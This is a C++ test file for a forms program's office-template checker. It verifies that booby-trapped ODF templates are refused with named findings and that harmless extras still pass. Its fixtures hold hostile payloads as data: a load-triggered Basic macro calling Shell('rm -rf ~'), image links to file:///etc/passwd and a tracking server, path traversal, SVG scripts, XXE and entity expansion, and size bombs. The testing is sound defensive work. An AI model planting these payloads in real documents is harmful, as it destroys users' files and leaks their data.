// Office templates built to harm: what they carry is refused when the template is checked, each
// piece named; what a template may hold without harm (a picture of its own, a web link, a comment,
// a stray entry) passes, and every document made from it stays strictly valid.
#include "tests/engine/odf_fixture.hpp"
#include "tests/templates/template_files.hpp"

#include "engine/identity.hpp"
#include "engine/manifest.hpp"
#include "engine/package.hpp"
#include "forms/catalogue.hpp"
#include "forms/dispatch.hpp"
#include "forms/template_check.hpp"

#include <gtest/gtest.h>

#include <ctime>
#include <functional>

namespace tessaline::templates::testing {
namespace {

constexpr std::string_view formKey = "crown_pred";
constexpr std::string_view xlink = R"(xmlns:xlink="http://www.w3.org/1999/xlink")";

// Handed to the check beside each altered package, and also the package every case starts from, so
// the findings stem from the change made.
std::string builtInTemplate() { return templateBytes(forms::findCatalogueEntry(formKey)->layout); }

// The stamp is fixed so that equal entries are packed with equal times. tm_mday counts from 1, so
// it has to be set, while tm_mon counts from 0 and may stay zero.
std::string packed(const engine::EntryMap& entries) {
    std::tm stamp{};
    stamp.tm_year = 124;
    stamp.tm_mday = 1;
    return engine::writeArchive(entries.entries(), stamp);
}

// What an office suite (or an attacker) left in the template.
struct Change {
    std::string before;  // inserted before this text of content.xml; nothing when empty
    std::string markup;
    std::vector<std::pair<std::string, std::string>> entries;  // added, each listed in the manifest
};

std::string changed(const Change& change) {
    engine::EntryMap entries = engine::readPackage(builtInTemplate());
    if (!change.before.empty()) {
        std::string content = *entries.find("content.xml");
        // A marker that content.xml lacks makes find return npos, and insert then throws, so a
        // case cannot pass with its markup left out.
        content.insert(content.find(change.before), change.markup);
        entries.set("content.xml", content);
    }
    for (const auto& [name, bytes] : change.entries) {
        entries.set(name, bytes);
        // Reads the manifest afresh for each entry, so several added entries build up in it
        // instead of the last one replacing the others.
        entries.set(engine::manifestPath, engine::addManifestFileEntry(*entries.find(engine::manifestPath), name,
                                                                       "application/octet-stream"));
    }
    return packed(entries);
}

// A paragraph of the body holding `markup`.
Change inBody(std::string markup) { return {"</office:text>", "<text:p>" + markup + "</text:p>", {}}; }

// Declares xlink on the image itself, so the markup does not lean on the namespaces of
// content.xml. The link goes in unescaped, which lets a case write it as character references and
// see what the parser makes of them.
std::string picture(std::string_view link) {
    return R"(<draw:frame draw:name="Extra" svg:width="1in" svg:height="1in"><draw:image )" + std::string(xlink) +
           R"( xlink:href=")" + std::string(link) + R"(" xlink:type="simple"/></draw:frame>)";
}

const std::string svgOpen = R"(<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10">)";

// One case of the parameterised test. bytes is a function so that the package is built when the
// case runs, not while the cases are registered, which matters for the very large ones. findings
// is the full expected list in order; an empty one means the template passes.
struct Hostile {
    std::string name;
    std::function<std::string()> bytes;
    std::vector<std::string> findings;
};

// Found by googletest through the namespace of Hostile; it prints the case name in place of the
// raw bytes of the object.
void PrintTo(const Hostile& hostile, std::ostream* out) { *out << hostile.name; }

class HostileTemplate : public ::testing::TestWithParam<Hostile> {};

TEST_P(HostileTemplate, IsRefusedNamingWhatItCarriesOrPassesWhenHarmless) {
    const Hostile& hostile = GetParam();
    // Compares the whole list, so an extra finding, a missing one or a changed order fails the
    // case.
    EXPECT_EQ(forms::checkOfficeTemplate(formKey, builtInTemplate(), hostile.bytes()), hostile.findings);
}

// The ampersand in the address is escaped for XML, so the finding shows it as a plain one.
const std::string macroListener =
    R"(<office:scripts><office:event-listeners><script:event-listener )"
    R"(xmlns:script="urn:oasis:names:tc:opendocument:xmlns:script:1.0" )" +
    std::string(xlink) +
    R"( script:language="ooo:script" script:event-name="dom:load" )"
    R"(xlink:href="vnd.sun.star.script:Standard.Module1.Main?language=Basic&amp;location=document"/>)"
    R"(</office:event-listeners></office:scripts>)";

const std::string basicModule =
    R"(<?xml version="1.0" encoding="UTF-8"?>)"
    R"(<script:module xmlns:script="http://openoffice.org/2000/script" script:name="Module1" )"
    R"(script:language="StarBasic">Sub Main : Shell("rm -rf ~") : End Sub</script:module>)";

INSTANTIATE_TEST_SUITE_P(
    Cases, HostileTemplate,
    ::testing::Values(
        Hostile{"basic macro run on load",
                [] {
                    // Stands before the body as a child of the document element. One change draws
                    // four findings: the macro folder, the listeners' container, the listener and
                    // the address it loads.
                    return changed({"<office:body>", macroListener, {{"Basic/Standard/Module1.xml", basicModule}}});
                },
                {"the template holds Basic macros (Basic/)",
                 "template part content.xml holds event listeners, which run macros (office:event-listeners)",
                 "template part content.xml holds a script event listener (script:event-listener)",
                 "template part content.xml loads "
                 "'vnd.sun.star.script:Standard.Module1.Main?language=Basic&location=document' from outside the "
                 "template (script:event-listener)"}},
        Hostile{"python script folder",
                [] {
                    // With an empty marker content.xml stays as it was, and the finding comes from
                    // the folder the entry lies in.
                    return changed({"", "", {{"Scripts/python/run.py", "import os"}}});
                },
                {"the template holds scripts (Scripts/)"}},
        Hostile{"picture linked to a local file",
                [] { return changed(inBody(picture("file:///etc/passwd"))); },
                {"template part content.xml loads 'file:///etc/passwd' from outside the template (draw:image)"}},
        Hostile{"picture fetched from a server",
                [] { return changed(inBody(picture("https://tracker.example/open.png?patient=1"))); },
                {"template part content.xml loads 'https://tracker.example/open.png?patient=1' from outside the "
                 "template (draw:image)"}},
        Hostile{"picture reaching out of the package",
                [] { return changed(inBody(picture("../../secret.png"))); },
                {"template part content.xml loads '../../secret.png' from outside the template (draw:image)"}},
        Hostile{"picture reaching out through character references",
                [] { return changed(inBody(picture("&#46;&#x2E;/&#46;./secret.png"))); },
                {"template part content.xml loads '../../secret.png' from outside the template (draw:image)"}},
        Hostile{"section pulled from another file",
                [] {
                    // inBody wraps its markup in a paragraph, so this closes that paragraph,
                    // places the section beside it and opens another for the closing tag inBody
                    // adds.
                    return changed(inBody(R"(</text:p><text:section text:name="S"><text:section-source )" +
                                          std::string(xlink) +
                                          R"( xlink:href="smb://server/share/x.odt"/>)"
                                          R"(</text:section><text:p>)"));
                },
                {"template part content.xml loads 'smb://server/share/x.odt' from outside the template "
                 "(text:section-source)"}},
        Hostile{"hyperlink that runs a macro",
                [] {
                    // A hyperlink is judged by the kind of address: web, mail and telephone pass,
                    // a macro does not.
                    return changed(inBody(R"(<text:a )" + std::string(xlink) +
                                          R"( xlink:href="macro:///Standard.Module1.Main">Open</text:a>)"));
                },
                {"template part content.xml has a link to 'macro:///Standard.Module1.Main', which is not a web, "
                 "mail or telephone address"}},
        Hostile{"OLE object",
                [] { return changed(inBody(R"(<draw:frame><draw:object-ole/></draw:frame>)")); },
                {"template part content.xml holds an OLE object, whose content cannot be checked (draw:object-ole)"}},
        Hostile{"SVG with a DOCTYPE and an outside entity",
                [] {
                    // The DOCTYPE alone is reported, without a finding for the entity or its use.
                    return changed(
                        {"",
                         "",
                         {{"Pictures/logo.svg",
                           R"(<?xml version="1.0"?><!DOCTYPE svg [<!ENTITY x SYSTEM "file:///etc/passwd">]>)" +
                               svgOpen + "<text>&x;</text></svg>"}}});
                },
                {"template part Pictures/logo.svg has a DOCTYPE, which is not allowed"}},
        Hostile{"SVG that runs a script and loads from a server",
                [] {
                    // Dropping the last character of svgOpen reopens the start tag, so onload
                    // becomes an attribute of svg itself. The attribute, the script element and
                    // the outside image each get a finding.
                    return changed({"",
                                    "",
                                    {{"Pictures/logo.svg", svgOpen.substr(0, svgOpen.size() - 1) +
                                                               R"svg( onload="go()"><script>fetch('x')</script>)svg"
                                                               R"(<image href="http://example.com/p.png"/></svg>)"}}});
                },
                {"template part Pictures/logo.svg holds a script in an event attribute (onload)",
                 "template part Pictures/logo.svg holds a script (svg:script)",
                 "template part Pictures/logo.svg links to 'http://example.com/p.png' outside the picture (image)"}},
        Hostile{"SVG disguised as a PNG",
                [] {
                    // The part is checked by what it contains, so the png ending does not hide the
                    // script.
                    return changed({"", "", {{"Pictures/logo.png", svgOpen + "<script>alert(1)</script></svg>"}}});
                },
                {"template part Pictures/logo.png holds a script (svg:script)"}},
        Hostile{"compressed SVG",
                [] {
                    // The length is given because the last byte is zero; without it the string
                    // would end there and hold 3 bytes instead of 4.
                    return changed({"", "", {{"Pictures/logo.svgz", std::string("\x1F\x8B\x08\x00", 4)}}});
                },
                {"template part Pictures/logo.svgz is compressed, so what it holds cannot be checked"}},
        Hostile{"DOCTYPE in the styles",
                [] {
                    // Assembled by hand because changed inserts markup into content.xml only. The
                    // DOCTYPE goes in front of the root element, the place XML allows it.
                    engine::EntryMap entries = engine::readPackage(builtInTemplate());
                    std::string styles = *entries.find("styles.xml");
                    styles.insert(styles.find("<office:document-styles"),
                                  R"(<!DOCTYPE x [<!ENTITY a "aaaaaaaa"><!ENTITY b "&a;&a;&a;&a;">]>)");
                    entries.set("styles.xml", styles);
                    return packed(entries);
                },
                {"template part styles.xml has a DOCTYPE, which is not allowed"}},
        Hostile{"an entry past the size limit",
                [] {
                    // 65 shifted by 20 is 68,157,440 bytes, above the 67,108,864 of 64 MB with
                    // this entry alone, whatever the rest of the package adds.
                    return changed({"", "", {{"Pictures/huge.bmp", std::string(std::size_t(65) << 20, '\0')}}});
                },
                {"it is not a template the program can read: the package unpacks to more than 64 MB, the limit"}},
        Hostile{"thousands of entries",
                [] {
                    engine::EntryMap entries = engine::readPackage(builtInTemplate());
                    // 1000 entries are added to those the template already has, so the total
                    // passes the limit although the added ones alone just reach it.
                    for (int index = 0; index < 1000; ++index) entries.set("x/" + std::to_string(index), "");
                    return packed(entries);
                },
                {"it is not a template the program can read: the package holds more than 1000 entries, the limit"}},
        Hostile{"millions of empty paragraphs",
                [] {
                    std::string paragraphs;
                    // Each paragraph is 9 bytes, so the text comes to 27,000,000 bytes. That stays
                    // under the 64 MB limit, and the limit of 250000 elements is the one that is
                    // met, twelve times over.
                    for (int index = 0; index < 3'000'000; ++index) paragraphs += "<text:p/>";
                    return changed({"</office:text>", paragraphs, {}});
                },
                {"the template holds more than 250000 elements, the limit"}},
        Hostile{"a picture of its own and a web link",
                [] {
                    // The https scheme that is refused for a picture is accepted for a hyperlink,
                    // and a picture is accepted when its link names an entry of the package, added
                    // just below.
                    Change change = inBody(picture("Pictures/own.png") + R"(<text:a )" + std::string(xlink) +
                                           R"( xlink:href="https://dental.example">Our site</text:a>)");
                    change.entries = {{"Pictures/own.png", engine::testing::png(4, 4)}};
                    return changed(change);
                },
                {}},
        Hostile{"a placeholder in a comment", [] { return changed(inBody("<!-- {{PRACTICE_NAME}} -->")); }, {}},
        Hostile{"an entry the manifest does not list",
                [] {
                    // changed would list the entry in the manifest, so this one is set directly in
                    // the package.
                    engine::EntryMap entries = engine::readPackage(builtInTemplate());
                    entries.set("C:/evil.xml", "<evil/>");
                    return packed(entries);
                },
                {}}));

// What passes the check makes documents that open: a comment stays a comment whatever the practice
// is called, and what the manifest does not list stays out of the document.
TEST(HostileTemplate, HarmlessOddsMakeStrictlyValidDocuments) {
    engine::EntryMap entries = engine::readPackage(builtInTemplate());
    std::string content = *entries.find("content.xml");
    content.insert(content.find("</office:text>"), "<text:p><!-- {{PRACTICE_NAME}} --></text:p>");
    entries.set("content.xml", content);
    entries.set("C:/evil.xml", "<evil/>");
    const std::string office = packed(entries);
    ASSERT_EQ(forms::checkOfficeTemplate(formKey, builtInTemplate(), office), std::vector<std::string>{});

    engine::DocumentIdentity identity;
    // The name holds the mark that ends an XML comment. Filled into the placeholder inside the
    // comment, it would close the comment early and break the document; as body text it must
    // appear with the bracket escaped.
    identity.name = "Smile -- Dental --> Care";
    const std::string document = forms::generateForm(formKey, nlohmann::ordered_json::object(), identity, office);
    const engine::EntryMap made = engine::readPackage(document);
    EXPECT_FALSE(made.contains("C:/evil.xml"));
    EXPECT_NE(made.find("content.xml")->find("<!-- {{PRACTICE_NAME}} -->"), std::string::npos);
    EXPECT_NE(made.find("content.xml")->find("Smile -- Dental --&gt; Care"), std::string::npos);
    // The helper returns the failures it found as text, so an empty string is the pass.
    EXPECT_EQ(engine::testing::odfCheckFailures(document, "document"), "");
}

}
}
